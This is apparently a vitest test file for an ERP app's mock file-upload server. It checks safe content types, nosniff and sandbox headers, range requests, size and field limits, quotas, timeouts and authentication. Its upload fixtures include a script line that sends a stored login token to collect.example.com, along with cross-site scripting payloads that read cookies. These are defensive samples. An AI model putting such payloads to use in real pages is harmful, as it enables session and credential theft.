// The stand-in's file service serves what it stores as what its bytes are, never as a page or
// a script of its origin, and refuses an upload past its bounds with a message the app shows,
// keeping every upload on disk rather than in memory.
import { existsSync, readdirSync, readFileSync } from 'node:fs';
import { request as httpRequest } from 'node:http';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { parseJson } from '../src/json';
import type { StandIn } from '../src/testing';
import { startStandIn } from '../src/testing';
import { attachmentDisposition, MAX_FIELD_BYTES, MAX_FIELDS, MAX_FILE_BYTES, MAX_FILES, MAX_REQUEST_BYTES, servedTypeOf, UPLOAD_REFUSALS } from '../src/uploads';

type Envelope = { code: number; msg: string; data: unknown };
type Upload = { fileId: string; name: string; url: string };

let standIn: StandIn;
let token = '';

beforeAll(async () => {
  standIn = await startStandIn({ filesPort: true });
});

afterAll(async () => {
  await standIn.close();
});

beforeEach(async () => {
  await standIn.reset();
  token = await standIn.issueToken('1');
});

const MB = 1024 * 1024;
const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452000000010000000108020000009077 53de', 'hex');
const JPEG = Buffer.from('ffd8ffe000104a46494600010100000100010000ffd9', 'hex');
/** The head of an ISO media file (an MP4, a QuickTime or a HEIF file) of the major brand, then empty boxes. */
const isoMedia = (brand: string) => Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from(`ftyp${brand}`, 'latin1'), Buffer.from([0, 0, 0, 0]), Buffer.from(`${brand}isom`, 'latin1'), Buffer.alloc(16)]);

/** One multipart upload of the files, as the app sends them (each declared with the type the browser guessed). */
async function upload(files: readonly { name: string; type: string; bytes: Buffer }[], path = '/adminFile/batchUpload'): Promise<Envelope> {
  const form = new FormData();
  form.append('type', 'file');
  for (const file of files) form.append('file', new Blob([new Uint8Array(file.bytes)], { type: file.type }), file.name);
  const reply = await fetch(`${standIn.apiUrl}${path}`, { method: 'POST', headers: { 'Admin-Token': token }, body: form });
  return parseJson(await reply.text()) as Envelope;
}

/** The same upload sent in chunks with no length given: its size is known only once it is read. */
async function uploadChunked(files: readonly { name: string; bytes: Buffer }[]): Promise<Envelope> {
  const boundary = 'erp-chunked-upload';
  const url = new URL(`${standIn.apiUrl}/adminFile/batchUpload`);
  return new Promise((resolve, reject) => {
    const sent = httpRequest(
      { host: url.hostname, port: url.port, path: url.pathname, method: 'POST', headers: { 'admin-token': token, 'content-type': `multipart/form-data; boundary=${boundary}`, 'transfer-encoding': 'chunked' } },
      (reply) => {
        let text = '';
        reply.on('data', (chunk: Buffer) => (text += chunk.toString()));
        reply.on('end', () => resolve(parseJson(text) as Envelope));
      },
    );
    sent.on('error', reject);
    for (const file of files) {
      sent.write(`--${boundary}\r\ncontent-disposition: form-data; name="file"; filename="${file.name}"\r\ncontent-type: application/pdf\r\n\r\n`);
      for (let at = 0; at < file.bytes.length; at += MB) sent.write(file.bytes.subarray(at, at + MB));
      sent.write('\r\n');
    }
    sent.end(`--${boundary}--\r\n`);
  });
}

const storedFiles = () => readdirSync(standIn.server.uploadFolder);

describe('a stored file read back', () => {
  it.each([
    ['a script', 'steal.js', 'text/javascript', Buffer.from('fetch("https://collect.example.com/?" + localStorage.getItem("erp.token"))'), undefined],
    ['a page', 'report.html', 'text/html', Buffer.from('<!doctype html><script>alert(document.cookie)</script>'), undefined],
    ['a drawing, which may hold scripts', 'logo.svg', 'image/svg+xml', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), undefined],
    ['a page declared as a picture', 'photo.png', 'image/png', Buffer.from('<html><script>alert(1)</script></html>'), undefined],
    ['a picture declared as a page', 'photo.html', 'text/html', PNG, 'image/png'],
    ['a JPEG photo declared as anything', 'IMG_0001', 'application/octet-stream', JPEG, 'image/jpeg'],
    ['a GIF', 'a.gif', '', Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1'), 'image/gif'],
    ['a WebP picture', 'a.webp', 'image/webp', Buffer.concat([Buffer.from('RIFF'), Buffer.from([26, 0, 0, 0]), Buffer.from('WEBPVP8L'), Buffer.alloc(14)]), 'image/webp'],
    ['a PDF', '检验报告.pdf', 'application/pdf', Buffer.from('%PDF-1.4\n%%EOF\n'), 'application/pdf'],
    // A video plays in the browser the app opens it in.
    ['an MP4 video', '巡检.mp4', 'video/mp4', isoMedia('isom'), 'video/mp4'],
    ['a phone camera\'s QuickTime video declared as anything', 'IMG_0002.MOV', '', isoMedia('qt  '), 'video/quicktime'],
    ['a 3GP video', 'clip.3gp', 'video/3gpp', isoMedia('3gp4'), 'video/3gpp'],
    ['a WebM video', 'screen.webm', 'video/webm', Buffer.concat([Buffer.from('1a45dfa39f4286810142f7810142f2810442f381084282847765626d', 'hex'), Buffer.alloc(8)]), 'video/webm'],
    ['a HEIC photo, in the container of a video', 'IMG_0003.HEIC', 'image/heic', isoMedia('heic'), undefined],
    ['a page declared as a video', 'clip.mp4', 'video/mp4', Buffer.from('<html><script>alert(1)</script></html>'), undefined],
  ] as const)('%s is served with the type its bytes are, or as a download, never to be run or sniffed', async (_case, name, type, bytes, served) => {
    const [record] = (await upload([{ name, type, bytes }])).data as Upload[];
    const reply = await fetch(record!.url);
    expect(Buffer.from(await reply.arrayBuffer())).toEqual(bytes);
    expect({
      type: reply.headers.get('content-type'),
      disposition: reply.headers.get('content-disposition'),
      sniffing: reply.headers.get('x-content-type-options'),
      policy: reply.headers.get('content-security-policy'),
    }).toEqual({
      type: served ?? 'application/octet-stream',
      disposition: served === undefined ? `attachment; filename="${name}"; filename*=UTF-8''${name}` : null,
      sniffing: 'nosniff',
      policy: 'sandbox',
    });
  });

  it('names a download by its own name, encoded so that no name breaks the header', async () => {
    const name = '检验 终版 100%;清单(1).txt';
    const [record] = (await upload([{ name, type: 'text/plain', bytes: Buffer.from('清单') }])).data as Upload[];
    const disposition = (await fetch(record!.url)).headers.get('content-disposition')!;
    expect(record!.name).toBe(name);
    expect(disposition).toMatch(/^attachment; filename="[\x20-\x7e]+"; filename\*=UTF-8''[A-Za-z0-9!#$&+\-.^_`|~%]+$/);
    expect(decodeURIComponent(disposition.slice(disposition.indexOf("UTF-8''") + 7))).toBe(name);
    // A quote or a backslash (which a browser's form encodes, another client may not) ends no quoted name.
    expect(attachmentDisposition('a"b\\c\'d.txt')).toBe(`attachment; filename="a_b_c'd.txt"; filename*=UTF-8''a%22b%5Cc%27d.txt`);
  });

  it('is named on the file host a test gives and read from there by any page; its bytes are on disk, gone with the file', async () => {
    await standIn.client.setFilesOrigin(standIn.filesOrigin!);
    const [record] = (await upload([{ name: '检验报告.pdf', type: 'application/pdf', bytes: Buffer.from('%PDF-1.4\n') }], '/adminFile/upload').then((reply) => [reply.data])) as Upload[];
    expect(new URL(record!.url).origin).toBe(standIn.filesOrigin);
    const reply = await fetch(record!.url, { headers: { origin: standIn.origin } });
    expect([reply.status, reply.headers.get('access-control-allow-origin'), await reply.text()]).toEqual([200, '*', '%PDF-1.4\n']);
    expect(storedFiles().map((file) => readFileSync(`${standIn.server.uploadFolder}/${file}`, 'latin1'))).toEqual(['%PDF-1.4\n']);

    const deleted = await fetch(`${standIn.apiUrl}/adminFile/deleteById/${record!.fileId}`, { method: 'POST', headers: { 'Admin-Token': token } });
    expect((parseJson(await deleted.text()) as Envelope).code).toBe(0);
    await expect.poll(storedFiles).toEqual([]);
    expect((await fetch(record!.url)).status).toBe(404);
  });
});

describe('a stored file read by parts', () => {
  // A video of 40 bytes, every byte its own; and a text kept as a download.
  const VIDEO = Buffer.concat([isoMedia('isom').subarray(0, 24), Buffer.from('0123456789abcdef')]);
  const TEXT = Buffer.from('盘点表,电芯,12\n');
  const partOf = (bytes: Buffer, start: number, end: number) => bytes.subarray(start, end + 1);

  it.each([
    ['no range: the whole file', undefined, 200, (bytes: Buffer) => bytes, null],
    ['the first two bytes', 'bytes=0-1', 206, (bytes: Buffer) => partOf(bytes, 0, 1), (size: number) => `bytes 0-1/${size}`],
    ['from the sixth byte on', 'bytes=5-', 206, (bytes: Buffer) => partOf(bytes, 5, bytes.length - 1), (size: number) => `bytes 5-${size - 1}/${size}`],
    ['the last four bytes', 'bytes=-4', 206, (bytes: Buffer) => partOf(bytes, bytes.length - 4, bytes.length - 1), (size: number) => `bytes ${size - 4}-${size - 1}/${size}`],
    ['a range ending past the end, cut at the end', 'bytes=3-4000', 206, (bytes: Buffer) => partOf(bytes, 3, bytes.length - 1), (size: number) => `bytes 3-${size - 1}/${size}`],
    ['more last bytes than the file has: the whole file', 'bytes=-4000', 206, (bytes: Buffer) => bytes, (size: number) => `bytes 0-${size - 1}/${size}`],
    ['a range past the end', 'bytes=4000-4001', 416, () => null, (size: number) => `bytes */${size}`],
    ['a range starting at the end', 'bytes=@size-', 416, () => null, (size: number) => `bytes */${size}`],
    ['none of the last bytes', 'bytes=-0', 416, () => null, (size: number) => `bytes */${size}`],
    ['malformed: no numbers', 'bytes=a-b', 200, (bytes: Buffer) => bytes, null],
    ['malformed: another unit', 'items=0-1', 200, (bytes: Buffer) => bytes, null],
    ['malformed: backwards', 'bytes=5-2', 200, (bytes: Buffer) => bytes, null],
    ['malformed: no bounds', 'bytes=-', 200, (bytes: Buffer) => bytes, null],
    ['several ranges: the whole file', 'bytes=0-1,5-6', 200, (bytes: Buffer) => bytes, null],
  ] as const)('%s (%s) for a video and for a download', async (_case, range, status, body, contentRange) => {
    for (const [file, type, disposition] of [
      [{ name: '巡检.mp4', type: 'video/mp4', bytes: VIDEO }, 'video/mp4', null],
      [{ name: '盘点表.txt', type: 'text/plain', bytes: TEXT }, 'application/octet-stream', `attachment; filename="___.txt"; filename*=UTF-8''${encodeURIComponent('盘点表')}.txt`],
    ] as const) {
      const [record] = (await upload([file])).data as Upload[];
      const asked = range?.replace('@size', String(file.bytes.length));
      const reply = await fetch(record!.url, { headers: asked === undefined ? {} : { range: asked } });
      const expected = body(file.bytes);
      const read = Buffer.from(await reply.arrayBuffer());
      expect({
        status: reply.status,
        range: reply.headers.get('content-range'),
        ranges: reply.headers.get('accept-ranges'),
        sniffing: reply.headers.get('x-content-type-options'),
        policy: reply.headers.get('content-security-policy'),
      }, `${file.name} ${String(asked)}`).toEqual({ status, range: contentRange?.(file.bytes.length) ?? null, ranges: 'bytes', sniffing: 'nosniff', policy: 'sandbox' });
      if (expected === null) continue;
      expect(read).toEqual(expected);
      expect([reply.headers.get('content-type'), reply.headers.get('content-disposition'), reply.headers.get('content-length')]).toEqual([type, disposition, String(expected.length)]);
    }
  });
});

describe('an upload past its bounds', () => {
  const file = (name: string, size: number) => ({ name, type: 'application/pdf', bytes: Buffer.alloc(size, 0x25) });

  it.each([
    ['a file past the bound on one file', () => upload([file('图纸.pdf', MAX_FILE_BYTES + 1)]), UPLOAD_REFUSALS.file],
    ['files that together pass the bound on one request, said before they are read', () => upload([file('1.pdf', 18 * MB), file('2.pdf', 18 * MB), file('3.pdf', MAX_REQUEST_BYTES - 36 * MB + 1)]), UPLOAD_REFUSALS.request],
    ['the same files sent with no length, found so as they are read', () => uploadChunked([file('1.pdf', 18 * MB), file('2.pdf', 18 * MB), file('3.pdf', MAX_REQUEST_BYTES - 36 * MB + 1)]), UPLOAD_REFUSALS.request],
    ['more files than one request takes', () => upload(Array.from({ length: MAX_FILES + 1 }, (_, at) => file(`${at}.pdf`, 10))), UPLOAD_REFUSALS.files],
  ])('is refused with a message the app shows: %s; nothing of it is kept', async (_case, send, message) => {
    expect(await send()).toMatchObject({ code: 500, msg: message, data: null });
    await expect.poll(storedFiles).toEqual([]);
    expect((await upload([file('记录.pdf', 10)])).code).toBe(0);
  });

  it('is taken up to the bounds', async () => {
    const reply = await uploadChunked([file('1.pdf', MAX_FILE_BYTES), file('2.pdf', MAX_FILE_BYTES), file('3.pdf', MAX_REQUEST_BYTES - 2 * MAX_FILE_BYTES)]);
    expect(reply.code).toBe(0);
    expect((reply.data as Upload[]).map((record) => record.name)).toEqual(['1.pdf', '2.pdf', '3.pdf']);
  });

  it('that says its size is refused before it is sent: the refusal comes while the body is still to come', async () => {
    const url = new URL(`${standIn.apiUrl}/adminFile/batchUpload`);
    const reply = await new Promise<{ status: number; body: string }>((resolve, reject) => {
      const sent = httpRequest(
        { host: url.hostname, port: url.port, path: url.pathname, method: 'POST', headers: { 'admin-token': token, 'content-type': 'multipart/form-data; boundary=b', 'content-length': String(10 * MAX_REQUEST_BYTES) } },
        (answer) => {
          let body = '';
          answer.on('data', (chunk: Buffer) => (body += chunk.toString()));
          answer.on('end', () => {
            resolve({ status: answer.statusCode!, body });
            sent.destroy();
          });
        },
      );
      sent.on('error', reject);
      sent.write('--b\r\n');
    });
    expect(reply.status).toBe(200);
    expect(parseJson(reply.body)).toMatchObject({ code: 500, msg: UPLOAD_REFUSALS.request });
  });
});

/**
 * What an upload request may carry besides its files, and what it may take: a server whose bodies
 * must arrive within 300 ms and whose users keep at most 1000 bytes of uploads.
 */
describe('an upload request\'s own bounds', () => {
  let bounded: StandIn;
  let admin = '';
  beforeAll(async () => {
    bounded = await startStandIn({ uploadBounds: { bodyTimeoutMs: 300, quotaBytes: 1000 } });
  });
  afterAll(async () => {
    await bounded.close();
  });
  beforeEach(async () => {
    await bounded.reset();
    admin = await bounded.issueToken('1');
  });
  const kept = () => readdirSync(bounded.server.uploadFolder);

  /** One upload of a 10-byte PDF with the text fields, as the login (none: without a token). */
  async function send(fields: readonly [string, string][], files = 1, who: string | null = admin): Promise<{ status: number; body: Envelope }> {
    const form = new FormData();
    for (const [name, value] of fields) form.append(name, value);
    for (let at = 0; at < files; at += 1) form.append('file', new Blob([Buffer.alloc(10, 0x25)], { type: 'application/pdf' }), `${at}.pdf`);
    const reply = await fetch(`${bounded.apiUrl}/adminFile/batchUpload`, { method: 'POST', headers: who === null ? {} : { 'Admin-Token': who }, body: form });
    return { status: reply.status, body: parseJson(await reply.text()) as Envelope };
  }
  const fields = (count: number, size = 4): [string, string][] => Array.from({ length: count }, (_, at) => [`f${at}`, 'x'.repeat(size)]);

  it.each([
    ['as many text fields as it takes, each as long as it may be, beside as many files', fields(MAX_FIELDS, MAX_FIELD_BYTES), MAX_FILES, 200, { code: 0 }],
    ['a text field one byte past its bound', fields(1, MAX_FIELD_BYTES + 1), 1, 200, { code: 500, msg: UPLOAD_REFUSALS.field, data: null }],
    ['one text field more than it takes, before its file', fields(MAX_FIELDS + 1), 1, 200, { code: 500, msg: UPLOAD_REFUSALS.fields, data: null }],
    ['two text fields more than it takes, before its file', fields(MAX_FIELDS + 2), 1, 200, { code: 500, msg: UPLOAD_REFUSALS.fields, data: null }],
    ['three hundred text fields before its file', fields(300), 1, 200, { code: 500, msg: UPLOAD_REFUSALS.fields, data: null }],
    ['one text field more than it takes, and no file', fields(MAX_FIELDS + 1), 0, 200, { code: 500, msg: UPLOAD_REFUSALS.fields, data: null }],
    ['text fields of a megabyte', fields(3, 1024 * 1024), 1, 200, { code: 500, msg: UPLOAD_REFUSALS.field, data: null }],
    ['one file more than it takes, beside the most fields', fields(MAX_FIELDS), MAX_FILES + 1, 200, { code: 500, msg: UPLOAD_REFUSALS.files, data: null }],
  ] as const)('%s', async (_case, sent, files, status, outcome) => {
    const reply = await send(sent, files);
    expect(reply.status).toBe(status);
    expect(reply.body).toMatchObject(outcome);
    if (outcome.code === 0) expect(kept()).toHaveLength(files);
    else await expect.poll(kept).toEqual([]);
  });

  it.each([
    ['no token', null],
    ['a token revoked or made up', 'not-a-token'],
  ] as const)('with %s is refused, its files never written', async (_case, who) => {
    expect(await send([['type', 'file']], 3, who)).toEqual({ status: 401, body: { code: 401, msg: 'Unauthorized', data: null } });
    expect(kept()).toEqual([]);
  });

  /** A multipart request whose headers come at once and whose body `write`s, answered as it is. */
  function raw(headers: Record<string, string>, write: (request: ReturnType<typeof httpRequest>) => void): Promise<{ status: number; body: string; closed: boolean }> {
    const url = new URL(`${bounded.apiUrl}/adminFile/upload`);
    return new Promise((resolve, reject) => {
      const sent = httpRequest({ host: url.hostname, port: url.port, path: url.pathname, method: 'POST', headers: { 'content-type': 'multipart/form-data; boundary=b', ...headers } }, (answer) => {
        let body = '';
        answer.on('data', (chunk: Buffer) => (body += chunk.toString()));
        answer.on('end', () => {
          resolve({ status: answer.statusCode!, body, closed: answer.headers.connection === 'close' });
          sent.destroy();
        });
      });
      sent.on('error', reject);
      write(sent);
    });
  }

  it('without a token is answered before its body is sent', async () => {
    const reply = await raw({ 'content-length': String(MAX_FILE_BYTES) }, (request) => request.write('--b\r\n'));
    expect([reply.status, parseJson(reply.body), reply.closed]).toEqual([401, { code: 401, msg: 'Unauthorized', data: null }, true]);
  });

  it('whose body trickles is cut off in the server\'s words, and nothing of it kept', async () => {
    const started = Date.now();
    const reply = await raw({ 'admin-token': admin, 'content-length': '4096' }, (request) => {
      request.write('--b\r\ncontent-disposition: form-data; name="file"; filename="慢.pdf"\r\ncontent-type: application/pdf\r\n\r\n%PDF');
      const drip = setInterval(() => request.write('-', () => undefined), 50);
      request.on('close', () => clearInterval(drip));
    });
    expect([reply.status, parseJson(reply.body), reply.closed]).toEqual([200, { code: 500, msg: UPLOAD_REFUSALS.slow, data: null }, true]);
    expect(Date.now() - started).toBeGreaterThanOrEqual(300);
    await expect.poll(kept).toEqual([]);
  });

  it('that arrives in time is taken', async () => {
    const part = '--b\r\ncontent-disposition: form-data; name="file"; filename="快.pdf"\r\ncontent-type: application/pdf\r\n\r\n%PDF-1.4\r\n--b--\r\n';
    const reply = await raw({ 'admin-token': admin, 'content-length': String(Buffer.byteLength(part)) }, (request) => {
      request.write(part.slice(0, 40));
      setTimeout(() => request.end(part.slice(40)), 100);
    });
    expect((parseJson(reply.body) as Envelope).code).toBe(0);
  });

  it('is refused once the user keeps their quota; a deleted file frees its room, and another user has a quota of their own', async () => {
    const one = (name: string, size: number, who = admin) => {
      const form = new FormData();
      form.append('file', new Blob([Buffer.alloc(size, 0x25)]), name);
      return fetch(`${bounded.apiUrl}/adminFile/upload`, { method: 'POST', headers: { 'Admin-Token': who }, body: form }).then(async (reply) => parseJson(await reply.text()) as Envelope);
    };
    const first = await one('一.pdf', 600);
    expect(first.code).toBe(0);
    expect(await one('二.pdf', 401)).toEqual({ code: 500, msg: UPLOAD_REFUSALS.quota, data: null });
    expect((await one('二.pdf', 400)).code).toBe(0);
    expect(await one('三.pdf', 1)).toEqual({ code: 500, msg: UPLOAD_REFUSALS.quota, data: null });
    expect((await one('他的.pdf', 1000, await bounded.issueToken('2'))).code).toBe(0);
    const deleted = await fetch(`${bounded.apiUrl}/adminFile/deleteById/${(first.data as { fileId: string }).fileId}`, { method: 'POST', headers: { 'Admin-Token': admin } });
    expect((parseJson(await deleted.text()) as Envelope).code).toBe(0);
    expect((await one('三.pdf', 600)).code).toBe(0);
    await expect.poll(kept).toHaveLength(3);
  });
});

describe('the upload folder', () => {
  it('is made when the stand-in starts and removed when it closes', async () => {
    const other = await startStandIn();
    const folder = other.server.uploadFolder;
    expect(existsSync(folder)).toBe(true);
    await other.close();
    expect(existsSync(folder)).toBe(false);
  });
});

/** Every `{ name, url }` anywhere in a reply's data: the files a record lists. */
function attachmentsIn(value: unknown): { name: string; url: string }[] {
  if (Array.isArray(value)) return value.flatMap(attachmentsIn);
  if (value === null || typeof value !== 'object') return [];
  const record = value as Record<string, unknown>;
  const own = typeof record.name === 'string' && typeof record.url === 'string' ? [{ name: record.name, url: record.url }] : [];
  return [...own, ...Object.values(record).flatMap(attachmentsIn)];
}

/** The type a viewer's kind of file is served as, by its name's extension. */
const SERVED_AS: Readonly<Record<string, string>> = { png: 'image/png', jpg: 'image/jpeg', jpeg: 'image/jpeg', pdf: 'application/pdf' };

describe('the demo\'s attachments', () => {
  // What a record lists as its files opens in the app's viewer by its name (a picture or a PDF),
  // and its address serves that kind: a demo attachment the viewer refuses would hide whether the
  // viewer works at all.
  it.each([
    ['an after-sale case', '/qms/qms/afterSale/queryAfterSaleById', { id: 905 }],
    ['an after-sale case\'s report', '/qms/qms/afterSaleReport/queryByDetailId', { id: 90101 }],
    ['a travel expense', '/qms/qms/expense/queryExpenseById', { id: 8201 }],
    ['a question', '/qms/question/queryQuestionById', { id: 8301 }],
    ['a work log', '/oaLog/queryById?logId=7001', undefined],
    ['an invoice record', '/settlement/invoiceRecord/queryInvoiceRecordById', { id: 9101 }],
    ['a payment', '/settlement/settlement/payment/queryPaymentById', { id: 9901 }],
  ])('of %s are of a kind the viewer opens, served as that kind', async (_what, road, body) => {
    const reply = await fetch(`${standIn.apiUrl}${road}`, { method: 'POST', headers: { 'Admin-Token': token, 'content-type': 'application/json' }, body: JSON.stringify(body ?? {}) });
    const files = attachmentsIn((parseJson(await reply.text()) as Envelope).data);
    expect(files.length).toBeGreaterThan(0);
    for (const file of files) {
      const kind = SERVED_AS[file.name.slice(file.name.lastIndexOf('.') + 1)];
      expect(kind, file.name).toBeDefined();
      const served = await fetch(file.url);
      expect([file.name, served.status, served.headers.get('content-type')]).toEqual([file.name, 200, kind]);
      expect(servedTypeOf(Buffer.from(await served.arrayBuffer())), file.name).toBe(kind);
    }
  });
});
